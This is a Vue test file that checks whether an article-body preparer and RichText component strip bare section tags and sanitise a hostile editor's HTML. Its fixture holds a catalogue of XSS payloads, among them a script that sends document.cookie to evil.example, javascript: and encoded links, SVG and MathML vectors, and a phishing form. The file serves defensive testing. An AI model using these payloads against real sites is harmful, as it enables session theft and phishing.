// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from '@/components/RichText.vue'
import { prepareArticleBody } from '@/pages/news/articleBody.ts'

/**
 * Checks how an article's HTML string becomes the nodes that RichText renders. One group compares
 * nodes or rendered text for bare section wrappers; the other renders a single hostile body and
 * inspects the resulting DOM. Content goes through prepareArticleBody, then into a mounted
 * component whose root element is returned, so assertions on that element cover preparation and
 * rendering together. The hostile group's tests share one rendered element and only read it.
 */
const draw = (content: string): HTMLElement => {
  const wrapper = mount(RichText, { props: { nodes: prepareArticleBody(content) } })
  return wrapper.element as HTMLElement
}

describe('prepareArticleBody', () => {
  it('removes only the exact bare opening section tag', () => {
    // The last two sections carry no attributes either, so once parsed they look just like a bare
    // one. Keeping them while dropping the first means the match has to work on the raw text,
    // where case and the space before the bracket still show.
    const nodes = prepareArticleBody(
      '<section><p>一</p></section><section style="color:red">二</section><SECTION>三</SECTION><section >四</section>',
    )
    expect(nodes).toEqual([
      { name: 'p', attrs: {}, children: [{ type: 'text', text: '一' }] },
      { name: 'section', attrs: { style: 'color:red' }, children: [{ type: 'text', text: '二' }] },
      { name: 'section', attrs: {}, children: [{ type: 'text', text: '三' }] },
      { name: 'section', attrs: {}, children: [{ type: 'text', text: '四' }] },
    ])
  })

  it('shows a paragraph that a bare section wrapped, with nothing left of the tags', () => {
    const body = draw('<section><p>关于开展2024年度专项资金申报的通知</p></section><p>后文</p>')
    expect(body.querySelectorAll('p')).toHaveLength(2)
    expect(body.textContent).toBe('关于开展2024年度专项资金申报的通知后文')
    // Searching the markup rather than querying for an element also catches a leftover closing tag
    // that was escaped into visible text.
    expect(body.innerHTML).not.toMatch(/section/)
  })
})

/** An article as a hostile editor account could publish it. */
const maliciousArticle = `
<section><p style="text-indent:2em;">各有关单位：<strong>现将申报事项</strong>通知如下。</p></section>
<script>fetch('https://evil.example/steal?c=' + document.cookie)</script>
<p onclick="alert('click')" onmouseover=alert(2)>鼠标移过</p>
<img src="/upload/2024/notice.png" alt="流程图" onerror="alert('img')">
<img src=x onerror=alert(3)/>
<a href="javascript:alert('link')">点我</a>
<a href='  JaVaScRiPt:alert(4)'>再点</a>
<a href="&#106;avascript&#58;alert(5)">编码链接</a>
<a href="https://www.example.gov.cn/zc/1.html">政策原文</a>
<svg onload="alert(6)"><script>alert(7)</script><a xlink:href="javascript:alert(8)"><text>svg</text></a></svg>
<svg><animate onbegin="alert(9)" attributeName="x"/></svg>
<iframe src="https://evil.example/frame"></iframe>
<iframe srcdoc="<script>alert(10)</script>"></iframe>
<math><mtext><table><mglyph><style><img src=x onerror=alert(11)></style></mglyph></table></mtext></math>
<object data="javascript:alert(12)"></object><embed src="javascript:alert(13)">
<form action="https://evil.example/phish"><input name="pwd"><button>提交</button></form>
<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:url(https://evil.example/t.png)">遮罩</div>
<table><tr><td>项目</td><td>金额</td></tr><tr><td>补助</td><td>50万元</td></tr></table>
</section>`

describe('a malicious article body', () => {
  // Rendering happens while the tests are being collected, so an exception here breaks the whole
  // group instead of failing one test.
  const body = draw(maliciousArticle)
  const html = body.innerHTML

  it.each([
    ['script', 'script'],
    ['svg', 'svg'],
    ['math', 'math'],
    ['iframe', 'iframe'],
    ['object', 'object'],
    ['embed', 'embed'],
    ['form', 'form'],
    ['input', 'input'],
    ['button', 'button'],
    ['style', 'style'],
    ['animate', 'animate'],
  ])('keeps no %s element', (_, selector) => {
    expect(body.querySelector(selector)).toBeNull()
  })

  it('keeps no event handler, script address or resource-loading style', () => {
    for (const element of body.querySelectorAll('*')) {
      for (const attribute of element.attributes) {
        expect(attribute.name).not.toMatch(/^on/i)
        expect(attribute.value).not.toMatch(/javascript|evil\.example|url\(|position/i)
      }
    }
    // The loop above sees attributes only. This covers text as well, such as a script body that
    // survives after its tag was removed.
    expect(html).not.toMatch(/alert\(|javascript:|evil\.example|onerror|onload|srcdoc/i)
  })

  // Guards against passing the checks above by discarding everything: harmless text, image, link,
  // table cells and indent must survive.
  it('still shows the article itself', () => {
    expect(body.textContent).toContain('各有关单位：现将申报事项通知如下。')
    expect(body.querySelector('img[src="/upload/2024/notice.png"]')?.getAttribute('alt')).toBe('流程图')
    expect(body.querySelector('a[href="https://www.example.gov.cn/zc/1.html"]')?.textContent).toBe('政策原文')
    expect(body.querySelectorAll('td')).toHaveLength(4)
    expect(body.querySelector('p')?.getAttribute('style')).toMatch(/text-indent/)
  })
})
